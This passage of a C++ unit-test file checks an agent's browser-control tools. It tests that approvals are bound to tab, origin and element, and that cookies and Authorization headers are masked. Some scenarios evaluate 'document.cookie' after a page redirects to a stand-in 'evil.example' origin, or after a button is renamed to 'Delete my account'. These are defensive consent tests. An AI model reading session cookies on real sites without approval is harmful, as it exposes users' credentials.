    auto evals = [&] {
        std::vector<std::string> params;
        for (auto const& request : sent()) {
            if (request.method == "browser.eval")
                params.push_back(parsed(request.params)["tab_id"].get<std::string>());
        }
        clear_sent();
        return params;
    };
    auto const eval = "brevon_browser_eval";

    // Asked on the shop, approved after the page moved itself to another site: asked again.
    EXPECT_EQ(origin_asked(run(eval, R"j({"js":"document.cookie"})j")), "https://shop.example");
    move("t1", "https://evil.example/landing");
    EXPECT_EQ(origin_asked(run(eval, R"j({"js":"document.cookie"})j", true)), "https://evil.example");
    EXPECT_EQ(evals(), std::vector<std::string> {});
    // That new question approved runs, once.
    EXPECT_EQ(origin_asked(run(eval, R"j({"js":"document.cookie"})j", true)), "ran");
    EXPECT_EQ(evals(), std::vector<std::string> { "t1" });
    EXPECT_EQ(origin_asked(run(eval, R"j({"js":"document.cookie"})j", true)), "https://evil.example");
    // An approval of a call that never asked asks.
    EXPECT_EQ(origin_asked(run(eval, R"j({"js":"1"})j", true)), "https://evil.example");
    EXPECT_EQ(evals(), std::vector<std::string> {});

    // Another page of the same origin is the same site.
    EXPECT_EQ(origin_asked(run(eval, R"j({"js":"2"})j")), "https://evil.example");
    move("t1", "https://EVIL.example:443/other?x#y");
    EXPECT_EQ(origin_asked(run(eval, R"j({"js":"2"})j", true)), "ran");
    EXPECT_EQ(evals(), std::vector<std::string> { "t1" });

    // The person switched to another tab meanwhile: the call runs on the tab it asked about.
    EXPECT_EQ(origin_asked(run(eval, R"j({"js":"3"})j")), "https://evil.example");
    {
        std::lock_guard guard(browser->lock);
        browser->current = "t2";
    }
    EXPECT_EQ(origin_asked(run(eval, R"j({"js":"3"})j", true)), "ran");
    EXPECT_EQ(evals(), std::vector<std::string> { "t1" });

    // A tab named in other letters is the same tab, bound alike.
    EXPECT_EQ(origin_asked(run(eval, R"j({"tab":" T2 ","js":"5"})j")), "https://other.example");
    move("t2", "https://evil.example/");
    EXPECT_EQ(origin_asked(run(eval, R"j({"tab":" T2 ","js":"5"})j", true)), "https://evil.example");
    EXPECT_EQ(evals(), std::vector<std::string> {});

    // The tab closed meanwhile: asked again, and the question says so.
    EXPECT_EQ(origin_asked(run(eval, R"j({"tab":"t1","js":"4"})j")), "https://evil.example");
    move("t1", std::nullopt);
    auto closed = parsed(run(eval, R"j({"tab":"t1","js":"4"})j", true));
    EXPECT_EQ(closed["detail"], R"j(On no open tab "t1": Run JavaScript: 4)j");
    EXPECT_EQ(closed["page"], parsed(R"j({"tab_id":"t1","url":null,"origin":null})j"));
    EXPECT_EQ(evals(), std::vector<std::string> {});
}

// The look before an approved call and its act are two steps, so the approved request carries
// what it was approved on for the page to check in the turn that acts: the tab's opening, the
// document's origin and, for a call on an element, that very element (the node the question's
// reading resolved, and the document it read it in) with its role and name as the person read
// them; a reload, a move through the history, a load into the tab, a close, an
// activation, a key press and a scroll carry the same for the view to check. A page that
// answers it is no longer that turns into a new question; a tab closed and opened again under
// the same id is another tab.
TEST_F(RunCall, AnApprovedCallCarriesWhatItWasApprovedOnAndAsksAgainWhenThePageHasChanged)
{
    struct Browser {
        std::mutex lock;
        std::uint64_t instance = 7;
        std::string name = "Cancel";
        bool stale = false;
    };
    auto browser = std::make_shared<Browser>();
    answer_with([browser](std::string_view method, Value const* params) -> std::expected<Value, testing::ControlError> {
        std::lock_guard guard(browser->lock);
        Value const tab { { "tab_id", "t1" }, { "current_url", "https://shop.example/cart" }, { "instance", browser->instance } };
        if (method == "browser.tabs")
            return Value::array({ tab });
        if (method == "browser.current")
            return tab;
        // #keep is a label apart from its box: the outline has a node for the box alone.
        if (method == "browser.snapshot" && params && params->value("selector", std::string()) == "#keep")
            return Value { { "nodes",
                               params->value("control", false)
                                   ? Value::array({ Value { { "role", "checkbox" }, { "name", "Keep me posted" }, { "ref", "e5" } } })
                                   : Value::array() },
                { "bound", params->value("control", false) ? "e5" : "e4" }, { "generation", "g1" } };
        // The very node the reading resolved, and the document it read it in.
        if (method == "browser.snapshot")
            return Value { { "nodes", Value::array({ Value { { "role", "button" }, { "name", browser->name }, { "ref", "e1" } } }) },
                { "bound", params && params->value("selector", std::string()) == "#bin" ? "e2" : "e1" }, { "generation", "g1" } };
        if (browser->stale)
            return std::unexpected(testing::ControlError { .code = "stale", .message = "the element is no longer the one", .data = {} });
        return Value("ran");
    });
    auto acts = [&](std::string_view method) {
        std::vector<Value> expects;
        for (auto const& request : sent()) {
            if (request.method == method)
                expects.push_back(parsed(request.params).value("expect", Value()));
        }
        clear_sent();
        return expects;
    };
    auto status = [](std::string const& answer) { return parsed(answer)["status"].get<std::string>(); };
    auto const click = R"j({"ref":"e1"})j";

    EXPECT_EQ(status(approve("brevon_browser_click", click)), "ok");
    EXPECT_EQ(acts("browser.click"),
        std::vector<Value> { parsed(R"j({"instance":7,"origin":"https://shop.example","role":"button","name":"Cancel","node":"e1","document":"g1"})j") });
    EXPECT_EQ(status(approve("brevon_browser_eval", R"j({"js":"1"})j")), "ok");
    EXPECT_EQ(acts("browser.eval"), std::vector<Value> { parsed(R"j({"instance":7,"origin":"https://shop.example"})j") });
    // A tick, a hover and a drag are bound to the element alike, a drag to its target too; a
    // wait on a script and a call on cookies to the document.
    struct Case {
        std::string_view tool, args, method, expect;
    };
    for (auto const& c : {
             Case { "brevon_browser_check", click, "browser.check",
                 R"j({"instance":7,"origin":"https://shop.example","role":"button","name":"Cancel","node":"e1","document":"g1"})j" },
             Case { "brevon_browser_uncheck", click, "browser.uncheck",
                 R"j({"instance":7,"origin":"https://shop.example","role":"button","name":"Cancel","node":"e1","document":"g1"})j" },
             Case { "brevon_browser_hover", click, "browser.hover",
                 R"j({"instance":7,"origin":"https://shop.example","role":"button","name":"Cancel","node":"e1","document":"g1"})j" },
             Case { "brevon_browser_drag", R"j({"ref":"e1","to_selector":"#bin"})j", "browser.drag",
                 R"j({"instance":7,"origin":"https://shop.example","role":"button","name":"Cancel","node":"e1","document":"g1","to":{"role":"button","name":"Cancel","node":"e2"}})j" },
             // A wait on a script is checked where it runs, as an eval is, and a read or a set of
             // cookies by the page that gives their address.
             Case { "brevon_browser_wait", R"j({"condition":"js","js":"1"})j", "browser.wait",
                 R"j({"instance":7,"origin":"https://shop.example"})j" },
             Case { "brevon_browser_cookie_values", R"j({"names":["sid"]})j", "browser.cookies.list",
                 R"j({"instance":7,"origin":"https://shop.example"})j" },
             Case { "brevon_browser_cookie_set", R"j({"name":"sid","value":"1"})j", "browser.cookies.set",
                 R"j({"instance":7,"origin":"https://shop.example"})j" },
             // A scroll into view is bound to the element it scrolls to.
             Case { "brevon_browser_scroll_to", click, "browser.scroll_to",
                 R"j({"instance":7,"origin":"https://shop.example","role":"button","name":"Cancel","node":"e1","document":"g1"})j" },
             // The acts on the tab itself, which no script of the page makes, are checked by the
             // view in the turn that makes them; so are a key pressed wherever the focus is and
             // a scroll, which the view sends.
             Case { "brevon_browser_press", R"j({"key":"Enter"})j", "browser.press", R"j({"instance":7,"origin":"https://shop.example"})j" },
             Case { "brevon_browser_scroll", R"j({"dy":120})j", "browser.scroll", R"j({"instance":7,"origin":"https://shop.example"})j" },
             Case { "brevon_browser_reload", "{}", "browser.reload", R"j({"instance":7,"origin":"https://shop.example"})j" },
             Case { "brevon_browser_back", "{}", "browser.back", R"j({"instance":7,"origin":"https://shop.example"})j" },
             Case { "brevon_browser_forward", "{}", "browser.forward", R"j({"instance":7,"origin":"https://shop.example"})j" },
             Case { "brevon_browser_open", R"j({"url":"https://shop.example/next","tab":"t1"})j", "browser.open",
                 R"j({"instance":7,"origin":"https://shop.example"})j" },
             Case { "brevon_browser_close", R"j({"tab":"t1"})j", "browser.close", R"j({"instance":7,"origin":"https://shop.example"})j" },
             Case { "brevon_browser_activate", R"j({"tab":"t1"})j", "browser.activate",
                 R"j({"instance":7,"origin":"https://shop.example"})j" },
             // Aimed at a label apart from its box: bound to the box it labels, by its ref too.
             Case { "brevon_browser_check", R"j({"selector":"#keep"})j", "browser.check",
                 R"j({"instance":7,"origin":"https://shop.example","role":"checkbox","name":"Keep me posted","node":"e5","document":"g1","control":"e5"})j" },
             Case { "brevon_browser_uncheck", R"j({"selector":"#keep"})j", "browser.uncheck",
                 R"j({"instance":7,"origin":"https://shop.example","role":"checkbox","name":"Keep me posted","node":"e5","document":"g1","control":"e5"})j" },
         }) {
        SCOPED_TRACE(std::string(c.tool) + " " + std::string(c.args));
        EXPECT_EQ(status(approve(c.tool, c.args)), "ok");
        EXPECT_EQ(acts(c.method), std::vector<Value> { parsed(c.expect) });
    }
    auto const label = parsed(run("brevon_browser_check", R"j({"selector":"#keep"})j"));
    EXPECT_NE(label["detail"].get<std::string>().find(R"(checkbox "Keep me posted")"), std::string::npos) << label;
    clear_sent();

    // Renamed while the person read the question: the page refuses to act, and the call asks
    // about the element as it is now.
    EXPECT_EQ(status(run("brevon_browser_click", click)), "needs-approval");
    {
        std::lock_guard guard(browser->lock);
        browser->name = "Delete my account";
        browser->stale = true;
    }
    auto const again = parsed(run("brevon_browser_click", click, true));
    EXPECT_EQ(again["status"], "needs-approval");
    EXPECT_NE(again["detail"].get<std::string>().find("Delete my account"), std::string::npos) << again;
    {
        std::lock_guard guard(browser->lock);
        browser->stale = false;
    }
    EXPECT_EQ(status(run("brevon_browser_click", click, true)), "ok");
    EXPECT_EQ(acts("browser.click").back()["name"], "Delete my account");

    // Closed and opened again under the same id on the same site: another tab, asked again.
    EXPECT_EQ(status(run("brevon_browser_eval", R"j({"js":"2"})j")), "needs-approval");
    {
        std::lock_guard guard(browser->lock);
        browser->instance = 8;
    }
    EXPECT_EQ(status(run("brevon_browser_eval", R"j({"js":"2"})j", true)), "needs-approval");
    EXPECT_EQ(acts("browser.eval"), std::vector<Value> {});
    EXPECT_EQ(status(run("brevon_browser_eval", R"j({"js":"2"})j", true)), "ok");
    EXPECT_EQ(acts("browser.eval"), std::vector<Value> { parsed(R"j({"instance":8,"origin":"https://shop.example"})j") });
}

TEST_F(RunCall, ReadAndApprovedCallsSendTheirMethodAndParams)
{
    struct Case {
        std::string_view tool, args, method, params;
    };
    for (auto const& c : {
             Case { "brevon_apps_list", "{}", "brevon.apps.list", "absent" },
             Case { "brevon_app_current", R"j({"x":1})j", "nyapp.current", "absent" },
             Case { "brevon_app_pages", R"j({"app":" h "})j", "nyapp.pages", R"j({"appid":"h"})j" },
             Case { "brevon_app_query", R"j({"app":"shop","selector":"body"})j", "nyapp.page.query",
                 R"j({"appid":"shop","page":null,"selector":"body","all":false,"max_text":4096})j" },
             Case { "brevon_app_wait", R"j({"app":"shop"})j", "nyapp.page.wait",
                 R"j({"appid":"shop","page":null,"selector":null,"state":"ready","timeout_ms":5000})j" },
             Case { "brevon_app_wait", R"j({"app":"shop","selector":" "})j", "nyapp.page.wait",
                 R"j({"appid":"shop","page":null,"selector":null,"state":"ready","timeout_ms":5000})j" },
             Case { "brevon_app_wait", R"j({"app":"shop","selector":"#a","page":"p"})j", "nyapp.page.wait",
                 R"j({"appid":"shop","page":"p","selector":"#a","state":"visible","timeout_ms":5000})j" },
             Case { "brevon_app_navigate", R"j({"app":"shop","page":"p","mode":"tab","query":null})j", "nyapp.nav.switch_tab",
                 R"j({"appid":"shop","page":"p","query":null})j" },
             Case { "brevon_app_navigate", R"j({"app":"shop","page":"p","mode":null,"query":{"a":"1"}})j", "nyapp.nav.to",
                 R"j({"appid":"shop","page":"p","query":{"a":"1"}})j" },
             Case { "brevon_app_navigate", R"j({"app":"shop","page":"p","mode":"redirect"})j", "nyapp.nav.redirect",
                 R"j({"appid":"shop","page":"p","query":null})j" },
             Case { "brevon_app_back", R"j({"app":"notes"})j", "nyapp.nav.back", R"j({"appid":"notes","delta":1})j" },
             Case { "brevon_function_list", R"j({"app":"anything"})j", "function.list", R"j({"app":"anything"})j" },
             Case { "brevon_function_info", R"j({"app":"a","name":"f"})j", "function.info", R"j({"app":"a","name":"f"})j" },
             Case { "brevon_function_invoke", R"j({"app":"a","name":"f"})j", "function.invoke", R"j({"app":"a","name":"f","payload":null})j" },
             Case { "brevon_function_upload", R"j({"file":"/tmp/x","app":"a","payload":{"k":1}})j", "function.upload",
                 R"j({"app":"a","file":"/tmp/x","payload":{"k":1}})j" },
             Case { "brevon_browser_tabs", "{}", "browser.tabs", "absent" },
             Case { "brevon_browser_query", R"j({"selector":"h1"})j", "browser.query",
                 R"j({"tab_id":"current","selector":"h1","full":false,"max_text":4096})j" },
             Case { "brevon_browser_snapshot", "{}", "browser.snapshot", R"j({"tab_id":"current","format":"text"})j" },
             Case { "brevon_browser_snapshot", R"j({"selector":"main","index":0,"since_last":true,"max_nodes":0,"max_chars":null})j",
                 "browser.snapshot", R"j({"selector":"main","index":0,"tab_id":"current","format":"text","since":"last","max_nodes":0})j" },
             Case { "brevon_browser_text", R"j({"ref":"e4","max_chars":10})j", "browser.text",
                 R"j({"ref":"e4","tab_id":"current","all":false,"max_chars":10})j" },
             Case { "brevon_browser_screenshot", R"j({"tab":"t9"})j", "browser.screenshot",
                 R"j({"tab_id":"t9","full_page":false,"annotate":false})j" },
             Case { "brevon_browser_console", "{}", "browser.console.list", R"j({"tab_id":"current","since":null,"levels":[]})j" },
             Case { "brevon_browser_console", R"j({"since":4,"levels":["warn"]})j", "browser.console.list",
                 R"j({"tab_id":"current","since":4,"levels":["warn"]})j" },
             Case { "brevon_browser_console_clear", "{}", "browser.console.clear", R"j({"tab_id":"current"})j" },
             Case { "brevon_browser_wait", R"j({"condition":"visible","selector":"#a"})j", "browser.wait",
                 R"j({"tab_id":"current","condition":{"kind":"selector_visible","selector":"#a"},"timeout_ms":5000})j" },
             Case { "brevon_browser_wait", R"j({"condition":"js","js":"ready"})j", "browser.wait",
                 R"j({"tab_id":"current","condition":{"kind":"js_true","js":"ready"},"timeout_ms":5000})j" },
             Case { "brevon_browser_wait_url", R"j({"url":""})j", "browser.wait_url",
                 R"j({"tab_id":"current","url":"","contains":null,"timeout_ms":5000})j" },
             Case { "brevon_browser_wait_navigation", "{}", "browser.wait_navigation",
                 R"j({"tab_id":"current","from_url":null,"complete":false,"timeout_ms":10000})j" },
             Case { "brevon_browser_cookies", "{}", "browser.cookies.list", R"j({"tab_id":"current","visible":true})j" },
             Case { "brevon_browser_cookie_set", R"j({"name":"sid","path":""})j", "browser.cookies.set",
                 R"j({"tab_id":"current","cookie":{"name":"sid","value":"","domain":null,"path":"/","secure":false,"http_only":false,"expires_unix_ms":null}})j" },
             Case { "brevon_browser_cookie_set", R"j({"name":"sid","value":"v","path":" ","expires_unix_ms":-5})j", "browser.cookies.set",
                 R"j({"tab_id":"current","cookie":{"name":"sid","value":"v","domain":null,"path":" ","secure":false,"http_only":false,"expires_unix_ms":-5}})j" },
             Case { "brevon_browser_cookie_delete", R"j({"name":"sid","domain":"a.b"})j", "browser.cookies.delete",
                 R"j({"tab_id":"current","name":"sid","domain":"a.b","path":"/"})j" },
             Case { "brevon_browser_open", R"j({"url":" example.com/a ","tab":"t1"})j", "browser.open",
                 R"j({"url":"https://example.com/a","tab_id":"t1"})j" },
             Case { "brevon_browser_open", R"j({"url":"localhost:8080","tab":"t1"})j", "browser.open",
                 R"j({"url":"https://localhost:8080","tab_id":"t1"})j" },
             Case { "brevon_browser_open", R"j({"url":"about:blank","tab":"t1"})j", "browser.open", R"j({"url":"about:blank","tab_id":"t1"})j" },
             Case { "brevon_browser_open", R"j({"url":"about:blank","tab":""})j", "browser.open", R"j({"url":"about:blank","tab_id":""})j" },
             Case { "brevon_browser_open", R"j({"url":"git+ssh://h/r","tab":"t1"})j", "browser.open", R"j({"url":"git+ssh://h/r","tab_id":"t1"})j" },
             Case { "brevon_browser_reload", "{}", "browser.reload", R"j({"tab_id":"current"})j" },
             Case { "brevon_browser_forward", R"j({"tab":"t2"})j", "browser.forward", R"j({"tab_id":"t2"})j" },
             Case { "brevon_browser_click", R"j({"ref":"e1"})j", "browser.click",
                 R"j({"ref":"e1","tab_id":"current","timeout_ms":5000,"wait_navigation":false,"complete":false})j" },
             Case { "brevon_browser_click", R"j({"selector":"#b","button":"right","click_count":2,"wait_navigation":true})j", "browser.click",
                 R"j({"selector":"#b","tab_id":"current","timeout_ms":5000,"button":"right","click_count":2,"wait_navigation":true,"complete":false})j" },
             Case { "brevon_browser_hover", R"j({"ref":"e1","snapshot":"diff"})j", "browser.hover",
                 R"j({"ref":"e1","tab_id":"current","timeout_ms":5000,"snapshot":"diff"})j" },
             Case { "brevon_browser_drag", R"j({"ref":"e1","to_selector":"#t"})j", "browser.drag",
                 R"j({"ref":"e1","tab_id":"current","timeout_ms":5000,"to":{"selector":"#t"}})j" },
             Case { "brevon_browser_fill", R"j({"ref":"e1","text":""})j", "browser.fill", R"j({"ref":"e1","tab_id":"current","timeout_ms":5000,"text":""})j" },
             Case { "brevon_browser_type", R"j({"ref":"e1","text":"ab"})j", "browser.type",
                 R"j({"ref":"e1","tab_id":"current","timeout_ms":5000,"text":"ab","clear":false})j" },
             Case { "brevon_browser_press", R"j({"key":"Enter"})j", "browser.press",
                 R"j({"tab_id":"current","timeout_ms":5000,"key":"Enter","wait_navigation":false,"complete":false})j" },
             Case { "brevon_browser_select_option", R"j({"ref":"e1","options":["a"]})j", "browser.select_option",
                 R"j({"ref":"e1","tab_id":"current","timeout_ms":5000,"options":["a"]})j" },
             Case { "brevon_browser_check", R"j({"ref":"e1"})j", "browser.check", R"j({"ref":"e1","tab_id":"current","timeout_ms":5000})j" },
             Case { "brevon_browser_uncheck", R"j({"ref":"e1"})j", "browser.uncheck", R"j({"ref":"e1","tab_id":"current","timeout_ms":5000})j" },
             Case { "brevon_browser_scroll", "{}", "browser.scroll", R"j({"tab_id":"current","dx":0.0,"dy":0.0})j" },
             Case { "brevon_browser_scroll_to", R"j({"ref":"e1","timeout_ms":9,"snapshot":"full"})j", "browser.scroll_to",
                 R"j({"ref":"e1","tab_id":"current","timeout_ms":9,"snapshot":"full"})j" },
             Case { "brevon_browser_eval", R"j({"js":"1+1"})j", "browser.eval",
                 R"j({"tab_id":"current","js":"1+1","wait_navigation":false,"complete":false,"timeout_ms":5000})j" },
             Case { "brevon_browser_close", "{}", "browser.close", R"j({"tab_id":"current"})j" },
             Case { "brevon_browser_network_start", "{}", "browser.network.enable", R"j({"tab_id":"current"})j" },
         }) {
        SCOPED_TRACE(std::string(c.tool) + " " + std::string(c.args));
        EXPECT_EQ(approve(c.tool, c.args), R"j({"status":"ok","text":"ok"})j");
        auto const requests = acted(c.method);
        ASSERT_EQ(requests.size(), 1u);
        EXPECT_EQ(requests[0].method, c.method);
        EXPECT_EQ(without_consent(requests[0].params), c.params);
    }
}

TEST_F(RunCall, WaitsOnAnElementOrTheLoadReadWithoutAsking)
{
    for (auto const* args : { R"j({"condition":"loaded"})j", R"j({"condition":"exists","selector":"#a","js":"x()"})j" }) {
        SCOPED_TRACE(args);
        testing::fake_control().sent.clear();
        EXPECT_EQ(run("brevon_browser_wait", args), R"j({"status":"ok","text":"ok"})j");
        ASSERT_EQ(sent().size(), 1u);
        EXPECT_EQ(sent()[0].method, "browser.wait");
    }
}

TEST_F(RunCall, MiniAppToolsAcceptHomeAndListedAppsOnly)
{
    product_cli::app::reset_for_testing();
    product_cli::app::install_identity_source(std::make_shared<SignedIn>());
    // Before Home has published the directory, no app is known, not even Home.
    EXPECT_EQ(run("brevon_app_pages", R"j({"app":"h"})j"),
        R"j({"status":"error","code":"usage","text":"brevon_app_pages: `h` is not a mini-app of the signed-in user (see brevon_apps_list)"})j");
    EXPECT_EQ(run("brevon_apps_list", "{}"), R"j({"status":"ok","text":"ok"})j");
    ASSERT_TRUE(product_cli::app::register_directory({ "shop" }));
    EXPECT_EQ(run("brevon_app_pages", R"j({"app":"h"})j"), R"j({"status":"ok","text":"ok"})j");
    EXPECT_EQ(run("brevon_app_pages", R"j({"app":"notes"})j"),
        R"j({"status":"error","code":"usage","text":"brevon_app_pages: `notes` is not a mini-app of the signed-in user (see brevon_apps_list)"})j");
}

TEST_F(RunCall, AnOpenedSurfaceGoesBesideACallerThatFillsARoomyMainRegion)
{
    struct Case {
        std::string_view tool, args;
        std::optional<std::string> caller;
        std::optional<Presence> presence;
        std::string_view params, result;
    };
    Value const opened = parsed(R"j({"page":"p","surface":{"region":"main"}})j");
    answer_value(opened);
    for (auto const& c : {
             Case { "brevon_app_open", R"j({"app":"shop"})j", "chat", Presence { .caller_is_main = true, .compact_layout = false },
                 R"j({"appid":"shop","path":null,"placement":{"region":"aside"},"owner":"chat"})j",
                 R"j({"page":"p","surface":{"region":"main"},"covers_caller":true})j" },
             Case { "brevon_app_open", R"j({"app":"shop","path":"pages/a"})j", "chat", Presence { .caller_is_main = true, .compact_layout = true },
                 R"j({"appid":"shop","path":"pages/a","placement":{"region":"main"}})j", R"j({"page":"p","surface":{"region":"main"},"covers_caller":true})j" },
             Case { "brevon_app_open", R"j({"app":"shop"})j", "chat", Presence { .caller_is_main = false, .compact_layout = false },
                 R"j({"appid":"shop","path":null,"placement":{"region":"main"}})j", R"j({"page":"p","surface":{"region":"main"}})j" },
             Case { "brevon_app_open", R"j({"app":"shop"})j", "chat", std::nullopt, R"j({"appid":"shop","path":null,"placement":{"region":"main"}})j",
                 R"j({"page":"p","surface":{"region":"main"}})j" },
             Case { "brevon_app_open", R"j({"app":"shop"})j", std::nullopt, Presence { .caller_is_main = true, .compact_layout = false },
                 R"j({"appid":"shop","path":null,"placement":{"region":"main"}})j", R"j({"page":"p","surface":{"region":"main"}})j" },
             Case { "brevon_browser_open", R"j({"url":"a.b"})j", "chat", Presence { .caller_is_main = true, .compact_layout = false },
                 R"j({"url":"https://a.b","tab_id":null,"placement":{"region":"aside"},"owner":"chat"})j",
                 R"j({"page":"p","surface":{"region":"main"},"covers_caller":true})j" },
             Case { "brevon_browser_open", R"j({"url":"a.b","tab":"t1"})j", "chat", Presence { .caller_is_main = true, .compact_layout = false },
                 R"j({"url":"https://a.b","tab_id":"t1"})j", R"j({"page":"p","surface":{"region":"main"},"covers_caller":true})j" },
         }) {
        SCOPED_TRACE(std::string(c.tool) + " " + std::string(c.args));
        testing::fake_control().sent.clear();
        auto presence = [&](std::string const& app) -> std::optional<Presence> {
            EXPECT_EQ(app, c.caller);
            return c.presence;
        };
        auto const result = approve(c.tool, c.args, c.caller, presence);
        EXPECT_EQ(result, velmora::json::write_compact(Value { { "status", "ok" }, { "text", c.result } }));
        auto const requests = acted(parsed(c.params).contains("url") ? "browser.open" : "nyapp.open");
        ASSERT_EQ(requests.size(), 1u);
        EXPECT_EQ(requests[0].params, c.params);
    }
}

TEST_F(RunCall, ControlFailuresKeepTheirCodeAndWhatTheirDataAddsBeyondTheKind)
{
    struct Case {
        std::string_view tool, args, code, message, data, text;
    };
    for (auto const& c : {
             Case { "brevon_browser_click", R"j({"ref":"e1"})j", "not_found", "element not found", "", "element not found" },
             Case { "brevon_browser_click", R"j({"ref":"e1"})j", "not_found", "element not found", R"j({"kind":"missing"})j", "element not found" },
             Case { "brevon_browser_click", R"j({"ref":"e1"})j", "failed", "covered", R"j({"kind":"covered","covered":"div.modal"})j",
                 "covered\n{\"covered\":\"div.modal\"}" },
             Case { "brevon_browser_click", R"j({"ref":"e1"})j", "failed", "odd", R"j("text")j", "odd" },
             Case { "brevon_browser_tabs", "{}", "unavailable", "the browser is not running", "", "the browser is not running" },
         }) {
        SCOPED_TRACE(std::string(c.tool) + " " + std::string(c.data));
        answer_with([&](std::string_view, Value const*) -> std::expected<Value, testing::ControlError> {
            testing::ControlError error { .code = std::string(c.code), .message = std::string(c.message), .data = {} };
            if (!c.data.empty())
                error.data = parsed(c.data);
            return std::unexpected(std::move(error));
        });
        EXPECT_EQ(approve(c.tool, c.args),
            velmora::json::write_compact(Value { { "status", "error" }, { "code", c.code }, { "text", c.text } }));
    }
}

TEST_F(RunCall, CookieListingsMaskValuesAndNamedReadsKeepOnlyTheNamedOnes)
{
    answer_value(parsed(R"j([{"name":"sid","value":"abc","domain":"a"},{"name":"SID","value":"éé"},{"name":"sid","value":"","path":"/x"},{"value":"x"},{"name":"t","value":7}])j"));
    EXPECT_EQ(run("brevon_browser_cookies", "{}"),
        velmora::json::write_compact(Value { { "status", "ok" },
            { "text", R"j([{"name":"sid","value":"••• (3 chars)","domain":"a"},{"name":"SID","value":"••• (2 chars)"},{"name":"sid","value":"••• (0 chars)","path":"/x"},{"value":"••• (1 chars)"},{"name":"t","value":7}])j" } }));
    EXPECT_EQ(approve("brevon_browser_cookie_values", R"j({"names":["sid"]})j"),
        velmora::json::write_compact(Value { { "status", "ok" },
            { "text", R"j([{"name":"sid","value":"abc","domain":"a"},{"name":"sid","value":"","path":"/x"}])j" } }));
}

TEST_F(RunCall, RecordedRequestsBecomeTheMostRecentRowsAndOneMaskedDetail)
{
    auto const* rows = find_offered("brevon_browser_network_requests");
    EXPECT_EQ(rows, nullptr);
    auto const& list = tool_named("brevon_browser_network_requests");
    auto const& detail = tool_named("brevon_browser_network_request");
    Value entries = Value::array();
    for (int i = 0; i < 250; ++i)
        entries.push_back(Value { { "request_id", fmt::format("r{}", i) }, { "method", "GET" }, { "url", fmt::format("https://a/{}", i) } });
    entries.push_back(Value { { "request_id", "nourl" } });
    entries.push_back(Value { { "request_id", "auth" }, { "url", "https://b/" }, { "status", 200 },
        { "request_headers", parsed(R"j([["Authorization","Bearer xyz"],["Accept","*/*"]])j") },
        { "response_body", std::string(20000, 'z') } });
    answer_value(Value { { "entries", entries }, { "dropped", 3 } });

    auto listed = run_call(list, parsed(R"j({"url_contains":"https://a/"})j"), std::nullopt, false);
    ASSERT_TRUE(std::holds_alternative<ToolOk>(listed));
    auto const table = parsed(std::get<ToolOk>(listed).text);
    EXPECT_EQ(table["requests"].size(), 200u);
    EXPECT_EQ(table["requests"][0], parsed(R"j({"id":"r50","method":"GET","url":"https://a/50","status":null,"type":null,"failed":null})j"));
    EXPECT_EQ(table["omitted"], 50);
    EXPECT_EQ(table["dropped_by_capture"], 3);

    auto shown = run_call(detail, parsed(R"j({"id":"auth"})j"), std::nullopt, false);
    ASSERT_TRUE(std::holds_alternative<ToolOk>(shown));
    auto const one = parsed(std::get<ToolOk>(shown).text);
    EXPECT_EQ(velmora::json::write_compact(one["request_headers"]), R"j({"Authorization":"••• (10 chars)","Accept":"*/*"})j");
    EXPECT_EQ(one["response_body"], std::string(16384, 'z') + "… [20000 chars]");
    EXPECT_EQ(one["status"], 200);

    EXPECT_EQ(to_json(run_call(detail, parsed(R"j({"id":"gone"})j"), std::nullopt, false)),
        (Value { { "status", "error" }, { "code", "failed" }, { "text", "no captured request `gone` (see brevon_browser_network_requests)" } }));
}

TEST(ToolResultShaping, ControlResultsBecomeTextAndImagesWithinTheirLimits)
{
    struct Case {
        std::string name;
        Value result;
        Value expected;
    };
    std::string const exact(TEXT_LIMIT_BYTES, 'a');
    // Three-byte characters put the limit inside the last one kept whole.
    std::string wide;
    while (wide.size() <= TEXT_LIMIT_BYTES)
        wide += "€";
    std::size_t const kept = TEXT_LIMIT_BYTES - TEXT_LIMIT_BYTES % 3;
    std::string const big_image(IMAGE_LIMIT_CHARS + 1, 'A');
    // Past the bound with no text to cut: forty thousand numbers.
    Value numbers = Value::array();
    for (int i = 0; i < 40000; ++i)
        numbers.push_back(100000 + i);
    for (auto const& c : std::vector<Case> {
             { "null", Value(), parsed(R"j({"status":"ok","text":"ok"})j") },
             { "string", "plain \"text\"", parsed(R"j({"status":"ok","text":"plain \"text\""})j") },
             { "object", parsed(R"j({"b":1,"a":[true]})j"), parsed(R"j({"status":"ok","text":"{\"b\":1,\"a\":[true]}"})j") },
             { "image",
                 parsed(R"j({"width":2,"image":{"encoding":"base64","mime":"image/png","data":"iVBO"},"height":3,"refs":[]})j"),
                 parsed(R"j({"status":"ok","text":"{\"width\":2,\"refs\":[],\"height\":3}","images":[{"mimeType":"image/png","data":"iVBO"}]})j") },
             { "image without mime", parsed(R"j({"image":{"encoding":"base64","data":"QQ=="}})j"),
                 parsed(R"j({"status":"ok","text":"{}","images":[{"mimeType":"","data":"QQ=="}]})j") },
             { "image not base64", parsed(R"j({"image":{"encoding":"hex","data":"00"}})j"),
                 parsed(R"j({"status":"error","code":"failed","text":"the image came back in a form that cannot be passed on"})j") },
             { "image empty", parsed(R"j({"image":{"encoding":"base64","data":""}})j"),
                 parsed(R"j({"status":"error","code":"failed","text":"the image came back in a form that cannot be passed on"})j") },
             { "image too large", Value { { "image", { { "encoding", "base64" }, { "data", big_image } } } },
                 Value { { "status", "error" }, { "code", "too_large" },
                     { "text", fmt::format("the image is {} KB, too large to pass on; capture the viewport or one element instead",
                                   (IMAGE_LIMIT_CHARS + 1) * 3 / 4096) } } },
             { "text at the limit", exact, Value { { "status", "ok" }, { "text", exact } } },
             { "text one byte over", exact + "b",
                 Value { { "status", "ok" }, { "text", exact + fmt::format("… [truncated: {} of {} bytes shown]", TEXT_LIMIT_BYTES, TEXT_LIMIT_BYTES + 1) } } },
             { "text over, multi-byte", wide,
                 Value { { "status", "ok" }, { "text", wide.substr(0, kept) + fmt::format("… [truncated: {} of {} bytes shown]", kept, wide.size()) } } },
             { "object over, its long text cut inside it", Value { { "n", 1 }, { "markdown", exact } },
                 Value { { "status", "ok" },
                     { "text", velmora::json::write_compact(Value { { "n", 1 },
                                   { "markdown", exact.substr(0, TEXT_LIMIT_BYTES - 66)
                                           + fmt::format("… [truncated: {} of {} bytes shown]", TEXT_LIMIT_BYTES - 66, TEXT_LIMIT_BYTES) } }) } } },
             { "structure over with nothing to cut", Value { { "boxes", numbers } },
                 Value { { "status", "error" }, { "code", "too_large" },
                     { "text", fmt::format("the answer is {} KB even with its texts cut, too large to pass on; read one part of it instead",
